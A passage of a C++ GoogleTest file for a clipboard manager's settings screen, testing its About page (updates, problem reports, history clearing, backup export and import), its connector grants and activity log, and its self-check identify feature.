// The self-check, the connector section and the About page of the settings screen: their rows
// as tables, and what their controls do to the settings, the store, the clipboard and files.
#include "SettingsFakes.h"
#include "WindowFixture.h"

#include "fakes/FakeLauncher.h"
#include "fakes/FakeWorkspace.h"
#include "connector/LocalAPILog.h"
#include "import/Backup.h"
#include "snippets/SnippetStore.h"
#include "window/SettingsScreen.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFileDevice>
#include <QTemporaryDir>

namespace larkspan::test {
namespace {

using Control = SettingsLine::Control;
using Kind = SettingsLine::Kind;
using Page = WindowTypes::SettingsPage;

// Gives a pointer into the caller's list, or null when no line has that id. The pointer is good
// only until the section rebuilds its lines, so the tests look a line up again after a press,
// toggle or refresh instead of keeping the old one.
const SettingsLine* findLine(const QList<SettingsLine>& lines, const QString& id)
{
    for (const SettingsLine& line : lines) {
        if (line.id == id)
            return &line;
    }
    return nullptr;
}

// Writes a divider as "-" whatever its id, so a comparison with an expected list checks the
// separators and their places as well as the rows.
QStringList lineIds(const QList<SettingsLine>& lines)
{
    QStringList out;
    for (const SettingsLine& line : lines)
        out << (line.kind == Kind::divider ? QStringLiteral("-") : line.id);
    return out;
}

// Each grant made here carries the same 64-character token hash, so tests must tell grants apart
// by id or name, never by hash. The scope is taken by value and moved in, which lets a caller
// leave it out and get access to everything.
APIGrant grant(const QString& name, APIScope scope = APIScope::everything())
{
    APIGrant g;
    g.name = name;
    g.tokenHash = QString(64, u'a');
    g.scope = std::move(scope);
    return g;
}

// A launcher that opens every address but mail, unless a mail program is there.
class MailLauncher : public Launcher {
public:
    // The address is noted before the answer is worked out, so a refused attempt counts as well.
    // Tests rely on this: after one failed and one successful press, opened holds two addresses.
    bool open(const QUrl& url) override
    {
        opened << url;
        return url.scheme() == QLatin1String("mailto") ? mailWorks : succeeds;
    }
    // Attempts in order, failed ones included. A test that wants only the later ones has to clear
    // the list first.
    QList<QUrl> opened;
    bool mailWorks = true;
    bool succeeds = true; // anything but mail opens
};

// Fixture that puts a real settings screen on top of fakes. Members are destroyed in reverse order
// of declaration, so the screen goes first, then the services, then the fakes and stores whose
// addresses the services were given. Keep services and screen at the end of the class, or they
// would outlive what they point to.
class SettingsMoreTest : public WindowTest {
protected:
    // The home folder belongs to the base fixture, which is constructed before these members, so
    // its path can already be used for the snippet store here.
    SettingsMoreTest() : snippets(home.dataHome() + QStringLiteral("/snippets"), nullptr), apiLog(QString(), nullptr)
    {
        // This path turns up again word for word in the clipboard test, both inside the copied
        // setup and as the copied command path.
        programFiles.cli = QStringLiteral("/home/u/.local/bin/larkspan-cli");
        // Version and build form the start of the problem report: "0.1.0" and "7" are what the
        // report test expects to find as "0.1.0 (build 7)".
        report.report.version = QStringLiteral("0.1.0");
        report.report.build = QStringLiteral("7");
        // Three known apps, of which the second is marked as not installed. The self-check
        // therefore lists three but offers two of them, followed by its entry for any other app.
        apps.known = {
            {QStringLiteral("Cursor"), QStringLiteral("cursor"), true, QStringLiteral("AI app")},
            {QStringLiteral("LM Studio"), QStringLiteral("lm-studio"), false, QStringLiteral("AI app")},
            {QStringLiteral("Terminal"), QStringLiteral("org.gnome.Terminal"), true, QStringLiteral("Terminal")}};
        // Starts switched on so that a refused attempt to switch it off can be seen: the value has
        // to remain true while updates are unavailable.
        updates.automatic = true;
    }

    // Collects the addresses of the fixture's own members; nothing is handed over, so the fixture
    // must outlive any services made from the result. The store is dereferenced here, so it has to
    // exist before the first call.
    SettingsServices::Parts parts()
    {
        SettingsServices::Parts p{settings, *store};
        p.snippets = &snippets;
        p.apiLog = &apiLog;
        p.clock = &clock;
        p.programFiles = &programFiles;
        p.updates = &updates;
        p.whatsNewURL = QUrl(QStringLiteral("https://larkspan.app/changelog"));
        p.launcher = &launcher;
        p.report = &report;
        p.files = &files;
        p.workspace = &workspace;
        p.apps = &apps;
        p.version = QStringLiteral("0.1.0");
        // The process number and identity by which the self-check knows its own window. The
        // identify test puts an app with these same two values in front and expects it to be
        // passed over.
        p.ownPid = 4242;
        p.ownIdentity = QStringLiteral("larkspan");
        return p;
    }
    // The services come first because the screen is built from them, and the page is set last
    // because lines() finds only the sections of the page being shown.
    SettingsScreen& makeScreen(Page page)
    {
        services = std::make_unique<SettingsServices>(parts());
        screen = std::make_unique<SettingsScreen>(*services);
        screen->setPage(page);
        return *screen;
    }
    // Hands back the section model's own list by reference, so later calls show later states. For
    // a section that the current page does not have, it records a test failure with the section's
    // title and carries on with an empty list.
    const QList<SettingsLine>& lines(SettingsSection section) const
    {
        SettingsLinesModel* model = screen->section(section);
        EXPECT_NE(model, nullptr) << SettingsPages::sectionTitle(section).toStdString();
        // Static because the function returns a reference: a local list would be gone by the time
        // the caller reads it.
        static const QList<SettingsLine> none;
        return model ? model->lines() : none;
    }
    // Reaches the same object that the privacy page lists among its sections. Needs makeScreen()
    // to have run, since it goes through the screen.
    SelfCheckView& selfCheck() const { return screen->more()->selfCheck(); }
    // Whether the store's monitor takes the clipboard as a new copy at its next poll.
    int entriesAfterPoll()
    {
        // The poll is made by hand, so a test decides when the clipboard is looked at. A count
        // equal to the one taken before a button press means that the text the button copied was
        // not recorded as an entry.
        monitor->poll();
        return store->count();
    }

    SnippetStore snippets;
    LocalAPILog apiLog;
    FakeUpdates updates;
    FakeProgramFiles programFiles;
    FakeReport report;
    FakeFileDialogs files;
    FakeWorkspace workspace;
    FakeAppDirectory apps;
    MailLauncher launcher;
    std::unique_ptr<SettingsServices> services;
    std::unique_ptr<SettingsScreen> screen;
};

using S = SettingsSection;

// --- Pages ---------------------------------------------------------------------------------------

TEST_F(SettingsMoreTest, PagesListTheirSectionsInOrder)
{
    // Titles are read as a QObject property and not through lines(), because the self-check is a
    // view of its own and not a list of rows. It is the fifth title, hence index 4 below, and must
    // be the very object that more() gives out.
    makeScreen(Page::privacy);
    QStringList titles;
    for (QObject* section : screen->sections())
        titles << section->property("title").toString();
    EXPECT_EQ(titles, (QStringList{"Privacy", "Safe Paste: mask private details for AI apps", "Network", "Paste Guard",
                                   "Self-check", "Never record copies from"}));
    EXPECT_EQ(screen->sections()[4], &selfCheck());
    EXPECT_EQ(selfCheck().heading(), QStringLiteral("SELF-CHECK"));

    screen->setPage(Page::about);
    titles.clear();
    for (QObject* section : screen->sections())
        titles << section->property("title").toString();
    EXPECT_EQ(titles, (QStringList{"Updates", "Help", "Your data"}));
    screen->setPage(Page::tools);
    // A section can be fetched only while its page is shown: the connector belongs to the tools
    // page, and the updates section, which was there a moment ago on the About page, now gives
    // null.
    EXPECT_NE(screen->section(S::connector), nullptr);
    EXPECT_EQ(screen->section(S::updates), nullptr); // another page's
}

// --- About ---------------------------------------------------------------------------------------

TEST_F(SettingsMoreTest, AboutRowsFollowTheUpdateStateAndMessages)
{
    // Follows the About page from its row order through both states of the update service to the
    // names read aloud for its buttons.
    makeScreen(Page::about);
    EXPECT_EQ(lineIds(lines(S::updates)),
              (QStringList{"checkNow", "-", "openNotices", "-", "automaticChecks", "-", "openWhatsNew"}));
    EXPECT_EQ(lineIds(lines(S::help)), (QStringList{"reportProblem"}));
    EXPECT_EQ(lineIds(lines(S::data)), (QStringList{"backup", "-", "clearHistory"}));

    struct Case {
        bool available;
        QString subtitle;
    };
    // Each pass changes the fake and then refreshes the screen, since setting a plain field tells
    // nobody. Only the subtitle and the enabled state may follow availability; title and button
    // text stay the same.
    for (const Case& c : {Case{false, "Updates turn on with the signed release"},
                          Case{true, "Checks for new versions about once a day"}}) {
        updates.available = c.available;
        screen->refresh();
        const SettingsLine* version = findLine(lines(S::updates), "checkNow");
        ASSERT_NE(version, nullptr);
        EXPECT_EQ(version->title, "Version 0.1.0");
        EXPECT_EQ(version->subtitle, c.subtitle);
        EXPECT_EQ(version->buttonText, "Check now");
        EXPECT_EQ(version->enabled, c.available);
        const SettingsLine* automatic = findLine(lines(S::updates), "automaticChecks");
        EXPECT_EQ(automatic->enabled, c.available);
        // Checked in both passes: an unavailable updater disables the switch but does not show the
        // user's choice as off.
        EXPECT_TRUE(automatic->checked);
    }

    // Unavailable: neither the check nor the switch acts; "What's new" still opens.
    updates.available = false;
    // Pressing and toggling by id goes straight to the screen, past any disabled control in the
    // window, so the refusal has to come from the code behind the rows.
    screen->press("checkNow");
    screen->toggle("automaticChecks", false);
    screen->press("openWhatsNew");
    EXPECT_EQ(updates.checks, 0);
    EXPECT_TRUE(updates.automatic);
    // Compares the whole list, so it also proves that the refused check opened nothing.
    EXPECT_EQ(launcher.opened, QList<QUrl>{QUrl(QStringLiteral("https://larkspan.app/changelog"))});
    updates.available = true;
    screen->refresh();
    screen->press("checkNow");
    screen->toggle("automaticChecks", false);
    EXPECT_EQ(updates.checks, 1);
    EXPECT_FALSE(updates.automatic);

    const SettingsLine* help = findLine(lines(S::help), "reportProblem");
    EXPECT_EQ(help->control, Control::buttons);
    EXPECT_EQ(help->buttonTexts, (QStringList{"Email…", "Copy"}));
    // For a row with several buttons, choices holds a help text for each button, so index 1
    // belongs to "Copy". value() gives an empty string if the list is too short, which fails the
    // comparison without stopping the program.
    EXPECT_EQ(help->choices.value(1), "Copy the details to paste into an email yourself");
    EXPECT_EQ(help->subtitle, "Starts an email with your versions, never your clipboard");
    EXPECT_EQ(findLine(lines(S::data), "backup")->subtitle, "Text history and snippets only");

    // A screen reader hears what each button acts on, not "Open" twice, "Copy" or "Export…".
    const struct {
        S section;
        const char* id;
        QStringList names;
    } named[] = {
        {S::updates, "checkNow", {"Check for updates now"}},
        {S::updates, "openNotices", {"Open the open-source notices"}},
        {S::updates, "openWhatsNew", {"Open What's new, the release notes"}},
        {S::help, "reportProblem", {"Email a problem report…", "Copy the problem report's details"}},
        {S::data, "backup", {"Export a backup…", "Import a backup…"}},
        {S::data, "clearHistory", {"Clear history"}},
    };
    for (const auto& n : named) {
        const SettingsLine* line = findLine(lines(n.section), n.id);
        // Stops the test here if the row is gone, because the next line reads through the pointer.
        ASSERT_NE(line, nullptr) << n.id;
        EXPECT_EQ(line->buttonNames, n.names) << n.id;
    }
}

// Follows the report row through a failed mail, a successful one and a plain copy. The count of
// entries is compared around both writes to the clipboard, because the report's details must never
// turn up in the history.
TEST_F(SettingsMoreTest, ReportAProblemMailsOrCopiesWithoutRecording)
{
    makeScreen(Page::about);
    insertText(QStringLiteral("earlier copy"));
    // Taken after a poll, so whatever was on the clipboard already is settled and cannot be
    // mistaken for a recording later.
    const int before = entriesAfterPoll();

    // No mail program: the details go to the clipboard, unrecorded.
    launcher.mailWorks = false;
    screen->press("reportEmail");
    // One attempt is noted although it failed, which shows that the mail program is tried before
    // the details are copied instead.
    ASSERT_EQ(launcher.opened.size(), 1);
    EXPECT_EQ(launcher.opened[0].scheme(), "mailto");
    EXPECT_EQ(findLine(lines(S::help), "reportProblem")->subtitle,
              "No mail app found. The details are copied: email them to support@maplestridedigital.com.");
    // The clipboard may hold no text at all, so value_or() turns that into an empty string that
    // fails the check. Only the beginning is compared: the version and build set in the fixture.
    EXPECT_TRUE(pasteboard.string().value_or(QString()).startsWith(QStringLiteral("Larkspan 0.1.0 (build 7)")));
    EXPECT_EQ(entriesAfterPoll(), before);

    // A mail program opens it: the default line comes back.
    launcher.mailWorks = true;
    screen->press("reportEmail");
    EXPECT_EQ(findLine(lines(S::help), "reportProblem")->subtitle,
              "Starts an email with your versions, never your clipboard");

    // Puts a foreign text on the clipboard and lets it be recorded. Without this step the details
    // left over from the failed mail could satisfy the check below even if the copy button did
    // nothing.
    pasteboard.simulateCopyText(QStringLiteral("something else"));
    monitor->poll();
    const int withOther = store->count();
    screen->press("reportCopy");
    EXPECT_EQ(findLine(lines(S::help), "reportProblem")->subtitle,
              "Copied. Paste it into an email to support@maplestridedigital.com.");
    EXPECT_TRUE(pasteboard.string().value_or(QString()).startsWith(QStringLiteral("Larkspan 0.1.0")));
    EXPECT_EQ(entriesAfterPoll(), withOther);
}

// Clearing takes two presses. The first only turns the row into a question with two buttons; the
// entries go when the second confirms, and either answer brings the single button back.
TEST_F(SettingsMoreTest, ClearHistoryAsksFirstWithCancelAsTheDefault)
{
    makeScreen(Page::about);
    insertText(QStringLiteral("one"), 30);
    insertText(QStringLiteral("two"), 20);
    // The newer entry is at index 0, so it is "two" that gets pinned. That is why "two" alone is
    // left after the confirmed clear.
    store->togglePin(store->at(0));
    ASSERT_EQ(store->count(), 2);

    screen->press("clearHistory");
    const SettingsLine* asking = findLine(lines(S::data), "clearHistory");
    ASSERT_NE(asking, nullptr);
    EXPECT_EQ(asking->control, Control::buttons);
    EXPECT_EQ(asking->buttonIds, (QStringList{"cancelClear", "confirmClear"}));
    EXPECT_EQ(asking->buttonTexts, (QStringList{"Cancel", "Clear"}));
    // While the row asks, its general fields take on other meanings: currentIndex names the
    // default button and checked marks the last one as destructive.
    EXPECT_EQ(asking->currentIndex, 0); // Cancel is the default
    EXPECT_TRUE(asking->checked);       // and Clear the destructive one
    EXPECT_EQ(store->count(), 2);       // nothing went yet

    screen->press("cancelClear");
    EXPECT_EQ(findLine(lines(S::data), "clearHistory")->control, Control::button);
    EXPECT_EQ(store->count(), 2);

    // Confirmed: the store's clear keeps the pinned entry and the rest for its undo.
    screen->press("clearHistory");
    screen->press("confirmClear");
    EXPECT_EQ(texts(), QStringList{"two"});
    // The notice must be there before undo() is called. Undo then brings "one" back beside the
    // pinned "two", making two entries again.
    ASSERT_TRUE(store->undoNotice().has_value());
    store->undo();
    EXPECT_EQ(store->count(), 2);
    // The row has left its question by itself after confirming; the undo does not bring the
    // question back.
    EXPECT_EQ(findLine(lines(S::data), "clearHistory")->control, Control::button);
}

// A full round trip on real files in a temporary folder: cancel, export, import into empty stores,
// import again, then a file of the wrong shape and a path that cannot be written.
TEST_F(SettingsMoreTest, BackupExportsAndImportsBackThroughThePage)
{
    makeScreen(Page::about);
    insertText(QStringLiteral("first note"), 60);
    insertText(QStringLiteral("second note"), 30);
    for (const Snippet& s : snippets.items()) // a new store starts with its examples
        snippets.remove(s.id);
    // One snippet with a known keyword, so the import can be checked by its content and not just
    // by the number it reports.
    snippets.upsert(Snippet{QUuid::createUuid(), QStringLiteral(";sig"), QStringLiteral("Regards"), std::nullopt});
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());

    // Cancelled dialog: nothing written, no message.
    files.savePath.clear();
    screen->press("exportBackup");
    // The dialog was asked once and was offered a full path in the home folder, even though the
    // cancelled answer then led to no file.
    EXPECT_EQ(files.suggestedNames, QStringList{QDir::home().filePath("Larkspan Backup.json")});
    EXPECT_EQ(findLine(lines(S::data), "backup")->subtitle, "Text history and snippets only");

    const QString savePath = dir.filePath(QStringLiteral("Larkspan Backup.json"));
    files.savePath = savePath;
    screen->press("exportBackup");
    // The message gives the file's name without its folder.
    EXPECT_EQ(findLine(lines(S::data), "backup")->subtitle, "Exported to Larkspan Backup.json.");
    // The backup contains the user's clipboard texts, so neither the group nor others may read it.
    // The mask keeps just those two read bits, and the result is empty only if both are off.
    EXPECT_EQ(QFileInfo(savePath).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther),
              QFileDevice::Permissions());

    // Into an empty history and snippet list, then once more: the second adds nothing.
    for (const ClipItem& item : store->items().toList())
        store->deleteItem(item);
    for (const Snippet& s : snippets.items())
        snippets.remove(s.id);
    files.openPath = savePath;
    screen->press("importBackup");
    EXPECT_EQ(findLine(lines(S::data), "backup")->subtitle, "Imported 2 entries and 1 snippets.");
    // The order newest first survives the trip: the entry inserted with 30 comes before the one
    // inserted with 60, although both were deleted in between.
    EXPECT_EQ(texts(), (QStringList{"second note", "first note"}));
    ASSERT_EQ(snippets.items().size(), 1);
    EXPECT_EQ(snippets.items()[0].keyword, ";sig");
    screen->press("importBackup");
    // The numbers count what was added, not what the file contains. Both entries and the snippet
    // are present already, so a repeated import reports 0 and 0 and makes no duplicates.
    EXPECT_EQ(findLine(lines(S::data), "backup")->subtitle, "Imported 0 entries and 0 snippets.");

    // A file that is not a backup, and a write that cannot happen.
    const QString list = dir.filePath(QStringLiteral("list.json"));
    QFile file(list);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    // Well-formed JSON, but a list where a backup is expected, so the refusal has to come from the
    // structure and not from a parse error. The file is closed before the import so that its bytes
    // are on disk.
    file.write(R"(["a", "b"])");
    file.close();
    files.openPath = list;
    screen->press("importBackup");
    EXPECT_EQ(findLine(lines(S::data), "backup")->subtitle, "Couldn't read that file.");
    // A refused file leaves the history as it was, with the two entries from the earlier import.
    EXPECT_EQ(store->count(), 2);
    // The folders on this path were never created, so opening the file for writing fails. Just the
    // beginning of the message is compared, as the reason after it can differ between systems.
    files.savePath = dir.filePath(QStringLiteral("missing/folder/b.json"));
    screen->press("exportBackup");
    EXPECT_TRUE(findLine(lines(S::data), "backup")->subtitle.startsWith(QStringLiteral("Export failed: ")));
    EXPECT_FALSE(QFile::exists(files.savePath));
}

TEST_F(SettingsMoreTest, NoticesOpenOnlyWhenTheFileIsThere)
{
    QTemporaryDir dir;
    const QString notices = dir.filePath(QStringLiteral("ThirdPartyNotices.txt"));
    programFiles.notices = notices;
    // Fills in only the program files and the launcher besides the two required parts. The page
    // has to work with the other services left unset.
    SettingsServices::Parts p{settings, *store};
    p.programFiles = &programFiles;
    p.launcher = &launcher;
    SettingsServices services(p);
    SettingsScreen missing(services);
    // Reads the row afresh on each call and returns a copy of its text. It does not check for a
    // missing section, so the About page has to be set before the first call.
    const auto subtitle = [&] {
        for (const SettingsLine& line : missing.section(S::updates)->lines()) {
            if (line.id == QLatin1String("openNotices"))
                return line.subtitle;
        }
        return QString();
    };
    missing.setPage(Page::about);
    // The missing file does not show until the button is pressed: the row first carries its usual
    // text, and the file is looked for at the press.
    EXPECT_EQ(subtitle(), "OpenSSL (updates) and the search model");
    missing.press("openNotices");
    // Nothing was handed to the launcher, so the file's absence is noticed before any attempt to
    // open it.
    EXPECT_TRUE(launcher.opened.isEmpty());
    EXPECT_EQ(subtitle(), "The notices file is missing from this copy of Larkspan.");
    QFile file(notices);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("notices\n");
    file.close();
    // No app takes the file: the row says where it is.
    launcher.succeeds = false;
    missing.press("openNotices");
    EXPECT_EQ(subtitle(), "No app here opens text files. The notices are in " + notices);
    launcher.succeeds = true;
    // Drops the failed attempt, which was noted too, so the next comparison can ask for exactly
    // one address.
    launcher.opened.clear();
    missing.press("openNotices");
    EXPECT_EQ(launcher.opened, QList<QUrl>{QUrl::fromLocalFile(notices)});
    // A successful opening also clears the message left by the failed one.
    EXPECT_EQ(subtitle(), "OpenSSL (updates) and the search model");
}

// When the address cannot be opened the row shows it as text, so the user can still reach it. The
// message goes with the next success, or with reset() when the settings open again.
TEST_F(SettingsMoreTest, WhatsNewSaysWhenNoBrowserOpensIt)
{
    makeScreen(Page::about);
    launcher.succeeds = false;
    screen->press("openWhatsNew");
    EXPECT_EQ(findLine(lines(S::updates), "openWhatsNew")->subtitle,
              "No web browser was found. The release notes are at https://larkspan.app/changelog");
    launcher.succeeds = true;
    screen->press("openWhatsNew");
    EXPECT_EQ(findLine(lines(S::updates), "openWhatsNew")->subtitle, "Every release, newest first");
    // Two presses, two attempts: the failed one was noted as well.
    EXPECT_EQ(launcher.opened.size(), 2);

    // The message is gone when the settings open again (which resets the sections' messages).
    launcher.succeeds = false;
    screen->press("openWhatsNew");
    screen->more()->reset();
    EXPECT_EQ(findLine(lines(S::updates), "openWhatsNew")->subtitle, "Every release, newest first");
}

// --- Connector -----------------------------------------------------------------------------------

TEST_F(SettingsMoreTest, ConnectorShowsOnlyItsSwitchWhileSharingIsOff)
{
    // A grant and a log line are there from the start, so the single row below proves that they
    // are hidden while sharing is off and not merely absent.
    settings.setApiGrants({grant(QStringLiteral("Claude"))});
    apiLog.record(QStringLiteral("Claude"), QStringLiteral("latest"), QStringLiteral("answered"), clock.now());
    makeScreen(Page::tools);
    EXPECT_EQ(lineIds(lines(S::connector)), QStringList{"apiEnabled"});
    screen->toggle("apiEnabled", true);
    EXPECT_TRUE(settings.apiEnabled());
    // Row ids contain the grant's id without braces, so the expected ids have to be built in the
    // same form.
    const QString id = settings.apiGrants()[0].id.toString(QUuid::WithoutBraces);
    // Each grant takes two rows, one for its scope and one for asking every time. The activity row
    // is present because the log has a line, and the footnote follows it without a divider.
    EXPECT_EQ(lineIds(lines(S::connector)),
              (QStringList{"apiEnabled", "-", "copySetup", "-", "copyCommandPath", "-", "grant:" + id, "-",
                           "grantAsk:" + id, "-", "activity", "connectorFootnote"}));
}

TEST_F(SettingsMoreTest, GrantRowsShowOriginUseExpiryAndScopeChoices)
{
    struct Case {
        std::optional<QString> origin;
        std::optional<int> lastUsedSecondsAgo;
        std::optional<int> expiresInSeconds;
        QString subtitle;
    };
    // The origin is shortened to the last part of its path, with its ending kept. A use 300
    // seconds ago reads as 5 minutes, and an expiry of -60 lies a minute in the past and so reads
    // as ended.
    const QList<Case> cases{
        {std::nullopt, std::nullopt, std::nullopt, "Not used yet"},
        {QStringLiteral("/usr/bin/claude-desktop"), 300, std::nullopt, "From claude-desktop · Last used 5 minutes ago"},
        // Another system's program names are shown as they are.
        {QStringLiteral("/opt/Tool.app"), std::nullopt, -60, "From Tool.app · Not used yet · approval ended"},
    };
    for (const Case& c : cases) {
        APIGrant g = grant(QStringLiteral("Tool"));
        g.origin = c.origin;
        if (c.lastUsedSecondsAgo)
            g.lastUsed = clock.now().addSecs(-*c.lastUsedSecondsAgo);
        if (c.expiresInSeconds)
            g.expiresAt = clock.now().addSecs(*c.expiresInSeconds);
        EXPECT_EQ(SettingsPages::grantSubtitle(g, clock.now()), c.subtitle);
    }
    APIGrant running = grant(QStringLiteral("Tool"));
    // An approval that still runs is shown with its end. Only the text before that end is
    // compared, so the check does not depend on how a time is written.
    running.expiresAt = clock.now().addSecs(3600);
    EXPECT_TRUE(SettingsPages::grantSubtitle(running, clock.now())
                    .startsWith(QStringLiteral("Not used yet · approved until ")));

    // Collections in plain character order; a scope whose collection is gone stays, last.
    const QList<APIScope> choices =
        SettingsPages::scopeChoices(APIScope::collection(QStringLiteral("Old")),
                                    {QStringLiteral("beta"), QStringLiteral("Alpha"), QStringLiteral("Zed")});
    QStringList labels;
    for (const APIScope& s : choices)
        labels << SettingsPages::scopeLabel(s);
    EXPECT_EQ(labels, (QStringList{"All text history", "Pinned entries and collections", "Collection: Alpha",
                                   "Collection: Zed", "Collection: beta", "Collection: Old"}));
}

// Two grants side by side: each change to the first is followed by a comparison of the whole
// second one, so a change that reaches the wrong grant is caught in any of its fields.
TEST_F(SettingsMoreTest, GrantControlsChangeOnlyTheirGrant)
{
    insertText(QStringLiteral("filed"));
    // Filing an entry under "Work" is what makes that collection appear in the scope menu, as the
    // third choice.
    store->assign(store->at(0), QStringLiteral("Work"));
    settings.setApiEnabled(true);
    settings.setApiGrants({grant(QStringLiteral("Claude")), grant(QStringLiteral("Cursor"), APIScope::pinned())});
    makeScreen(Page::tools);
    const QList<APIGrant> before = settings.apiGrants();
    const QString claude = before[0].id.toString(QUuid::WithoutBraces);
    const QString cursor = before[1].id.toString(QUuid::WithoutBraces);

    const SettingsLine* row = findLine(lines(S::connector), "grant:" + cursor);
    ASSERT_NE(row, nullptr);
    EXPECT_EQ(row->control, Control::scopeMenu);
    EXPECT_EQ(row->title, "Cursor");
    EXPECT_EQ(row->choices, (QStringList{"All text history", "Pinned entries and collections", "Collection: Work"}));
    // The second grant was made with the pinned scope, which is the second choice and so index 1.
    EXPECT_EQ(row->currentIndex, 1);
    EXPECT_EQ(row->buttonText, "Remove Cursor");
    EXPECT_EQ(findLine(lines(S::connector), "grantAsk:" + cursor)->title, "Ask every time Cursor reads");

    // Index 2 in a menu of all history, pinned and "Work" means the collection, which is the scope
    // then expected in the settings.
    screen->choose("grant:" + claude, 2);
    screen->toggle("grantAsk:" + claude, true);
    EXPECT_EQ(settings.apiGrants()[0].scope, APIScope::collection(QStringLiteral("Work")));
    EXPECT_TRUE(settings.apiGrants()[0].askEachTime);
    EXPECT_EQ(settings.apiGrants()[1], before[1]);

    // Pressing a grant's row removes the grant at once, with no question first. What is left has
    // to be exactly the second grant.
    screen->press("grant:" + claude);
    ASSERT_EQ(settings.apiGrants().size(), 1);
    EXPECT_EQ(settings.apiGrants()[0], before[1]);
    // A grant removed meanwhile: its controls change nothing.
    screen->choose("grant:" + claude, 0);
    screen->toggle("grantAsk:" + claude, false);
    EXPECT_EQ(settings.apiGrants(), QList<APIGrant>{before[1]});
}

// Both buttons put text on the clipboard without leaving an entry in the history. The baseline is
// taken once and holds for both, since neither copy may raise the count.
TEST_F(SettingsMoreTest, CopySetupAndCommandPathGoToTheClipboardUnrecorded)
{
    settings.setApiEnabled(true);
    makeScreen(Page::tools);
    const int before = entriesAfterPoll();

    screen->press("copySetup");
    // The expected text comes from the same function that writes the setup, so this checks that
    // the right command path goes in and not the wording of the setup.
    EXPECT_EQ(pasteboard.string(), APISetup::mcpConfig(QStringLiteral("/home/u/.local/bin/larkspan-cli")));
    EXPECT_EQ(findLine(lines(S::connector), "copySetup")->subtitle,
              "Copied. After you add it, the app will ask here for your approval.");
    EXPECT_EQ(entriesAfterPoll(), before);

    screen->press("copyCommandPath");
    EXPECT_EQ(pasteboard.string(), QStringLiteral("/home/u/.local/bin/larkspan-cli"));
    // The message for the copied path appears on the setup row, in place of that row's own
    // message. The command row keeps its help text, as the next check shows.
    EXPECT_EQ(findLine(lines(S::connector), "copySetup")->subtitle, "Copied the path to larkspan-cli.");
    EXPECT_EQ(findLine(lines(S::connector), "copyCommandPath")->subtitle,
              "Run larkspan-cli search invoice, latest, recent and more.");
    EXPECT_EQ(entriesAfterPoll(), before);
}

TEST_F(SettingsMoreTest, ActivityShowsTheEightNewestToolLinesAndClears)
{
    settings.setApiEnabled(true);
    // Twelve uses, one a minute: number 11 was 1 minute ago and number 0 was 12 minutes ago. The
    // eight newest are therefore 11 down to 4, and number 4 was 12 - 4 = 8 minutes ago.
    for (int i = 0; i < 12; ++i)
        apiLog.record(QStringLiteral("Tool %1").arg(i), QStringLiteral("search"), QStringLiteral("answered"),
                      clock.now().addSecs(-60 * (12 - i)));
    makeScreen(Page::tools);
    const SettingsLine* activity = findLine(lines(S::connector), "activity");
    ASSERT_NE(activity, nullptr);
    EXPECT_EQ(activity->title, "Recent activity");
    // The uses are one row, not eight: its subtitle holds them as lines of text with the newest
    // first.
    const QStringList shown = activity->subtitle.split(u'\n');
    ASSERT_EQ(shown.size(), 8);
    EXPECT_EQ(shown[0], "Tool 11 · search · answered · 1 minute ago");
    EXPECT_EQ(shown[7], "Tool 4 · search · answered · 8 minutes ago");

    screen->press("activity");
    EXPECT_EQ(apiLog.count(), 0);
    // With the log empty the whole row goes, not just its text.
    EXPECT_EQ(findLine(lines(S::connector), "activity"), nullptr);
}

// Goes through the window's own route instead of calling reset(), so it covers the connection
// between opening the settings and dropping their temporary state.
TEST_F(SettingsMoreTest, MessagesGoWhenTheSettingsOpenAgain)
{
    settings.setApiEnabled(true);
    makeView();
    // A path with no file behind it, so the import fails and leaves a message that can be dropped
    // later.
    files.openPath = QStringLiteral("/nonexistent/backup.json");
    SettingsServices services(parts());
    SettingsScreen shown;
    shown.setServices(&services);
    shown.setRoute(view->route());
    view->route()->setSettingsPage(Page::about);
    view->route()->setShowSettings(true);
    shown.press("importBackup");
    shown.press("clearHistory");
    // Makes sure there is something to lose. Without these two checks the expectations after
    // reopening could pass on state that was never set.
    ASSERT_TRUE(shown.more()->backupMessage());
    ASSERT_TRUE(shown.more()->confirmingClear());
    shown.more()->selfCheck().setSample(QStringLiteral("mail me at a@example.com"));
    view->route()->closeSettings();
    view->route()->setShowSettings(true);
    EXPECT_FALSE(shown.more()->backupMessage());
    EXPECT_FALSE(shown.more()->confirmingClear());
    EXPECT_TRUE(shown.more()->selfCheck().sample().isEmpty());
    EXPECT_FALSE(shown.more()->selfCheck().hasResult());
}

// --- Self-check ----------------------------------------------------------------------------------

TEST_F(SettingsMoreTest, IdentifyWaitsForAnotherAppAndGivesUpAfterThirtySeconds)
{
    makeScreen(Page::privacy);
    SelfCheckView& check = selfCheck();
    // Watches for the request to bring the settings window forward, which must not be sent when no
    // app was found.
    QSignalSpy activated(&check, &SelfCheckView::activateWanted);
    EXPECT_EQ(check.identifyButton(), "Identify");

    // Our own window stays in front the whole time.
    workspace.front = RunningApp{4242, 1, QStringLiteral("larkspan"), QStringLiteral("Larkspan")};
    // Other parts may have timers on the same clock, so the number is taken before the start and
    // compared at the end, not expected to be zero.
    const int otherTimers = clock.pendingTimers();
    check.identify();
    EXPECT_TRUE(check.listening());
    EXPECT_EQ(check.identifyButton(), "Waiting");
    EXPECT_EQ(check.identifySubtitle(), "Switch to the app now. Waiting up to 30 seconds.");
    check.identify(); // a second press while waiting starts nothing
    // Uses the view's own constants, so the test stays on the edge if they change: all attempts
    // but one pass here, and the last follows on its own below.
    clock.advance(std::chrono::milliseconds(SelfCheckView::kAttemptMs * (SelfCheckView::kAttempts - 1)));
    EXPECT_TRUE(check.listening());
    clock.advance(std::chrono::milliseconds(SelfCheckView::kAttemptMs));
    EXPECT_FALSE(check.listening());
    EXPECT_FALSE(check.hasReport());
    EXPECT_EQ(clock.pendingTimers(), otherTimers); // no attempt left waiting
    EXPECT_EQ(activated.count(), 0);
}

// Waits through two states that must not count, nothing in front and an app without an identity,
// before an app that can be named ends the waiting.
TEST_F(SettingsMoreTest, IdentifyDescribesTheAppThatCameToTheFront)
{
    settings.setAppRules(
        {{QStringLiteral("cursor"), AppPasteRule{QStringLiteral("Cursor"), AppPasteRule::maskPrivateTransform()}}});
    makeScreen(Page::privacy);
    SelfCheckView& check = selfCheck();
    QSignalSpy activated(&check, &SelfCheckView::activateWanted);
    workspace.front = std::nullopt;
